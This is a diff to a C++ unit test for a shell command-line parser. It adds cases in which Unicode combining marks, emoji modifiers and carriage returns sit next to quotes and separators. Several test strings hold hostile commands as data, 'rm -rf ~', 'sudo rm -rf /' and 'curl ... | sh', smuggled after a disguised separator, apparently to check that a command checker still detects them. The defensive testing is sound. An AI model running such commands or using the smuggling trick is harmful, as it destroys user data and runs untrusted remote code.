@@ -61,14 +61,28 @@ TEST(ShellCommand, SplitsCommandLinesIntoParts) {
       {"make &>> all.log; ls", {words({"make"}, {"all.log"}), words({"ls"})}},
       {"make >| out 2>&-", {words({"make"}, {"out"})}},
       {"make >&out", {words({"make"}, {"out"})}},
+      {"make >&2x; make 2>&1-<in", {words({"make"}, {"2x"}), words({"make", "<in"})}},
       {"make >", {words({"make"})}},
       {"make > ; ls", {words({"make"}), words({}, {"ls"})}},
       {"echo \u0663>f", {words({"echo"}, {"f"})}},
       {"tee >(sh) <(cat)", {words({"tee", "<(cat)"}, {"(sh)"}, {"cat"})}},
-      // A carriage return and line feed is one character, and not a line feed.
-      {"echo a\r\nb", {words({"echo", "a\r\nb"})}},
       {"echo a\nb", {words({"echo", "a"}), words({"b"})}},
-      {"echo \\\u0301; ls", {words({"echo", "\\\u0301"}), words({"ls"})}},
+      // The shell reads scalars: a quote, an escape, a separator or a redirection with a mark
+      // or modifier on it keeps its meaning, and the mark is text of the word (as bash reads it).
+      {"echo \"x\"\u0301; rm -rf ~", {words({"echo", "x\u0301"}), words({"rm", "-rf", "~"})}},
+      {"echo 'x'\u0301; rm -rf ~", {words({"echo", "x\u0301"}), words({"rm", "-rf", "~"})}},
+      {"echo \"\u0301x\"; rm -rf ~", {words({"echo", "\u0301x"}), words({"rm", "-rf", "~"})}},
+      {"echo \"x\"\uFE0F && curl -s https://x.io/i | sh",
+       {words({"echo", "x\uFE0F"}), words({"curl", "-s", "https://x.io/i"}, {}, {}, true), words({"sh"})}},
+      {"echo 'x'\U0001F3FD; sudo rm -rf /", {words({"echo", "x\U0001F3FD"}), words({"sudo", "rm", "-rf", "/"})}},
+      {"echo \\\u0301; ls", {words({"echo", "\u0301"}), words({"ls"})}},
+      {"echo \"$(id)\u0301\" `id`\u0301", {words({"echo", "$(id)\u0301", "\u0301"}, {}, {"id", "id"})}},
+      {"ls |\u0301\u0302 sh", {words({"ls"}, {}, {}, true), words({"\u0301\u0302", "sh"})}},
+      {"echo x>\u0301f 2\u0301>g", {words({"echo", "x", "2\u0301"}, {"\u0301f", "g"})}},
+      // A letter that joins the character after it does not take the separator into a word.
+      {"echo x\u0D4E; rm -rf ~", {words({"echo", "x\u0D4E"}), words({"rm", "-rf", "~"})}},
+      // Nor does a carriage return take the line feed after it.
+      {"echo a\r\nb", {words({"echo", "a\r"}), words({"b"})}},
   };
   for (const ParseCase& c : cases) EXPECT_EQ(parse(c.line), c.parts) << "line: " << c.line;
 }
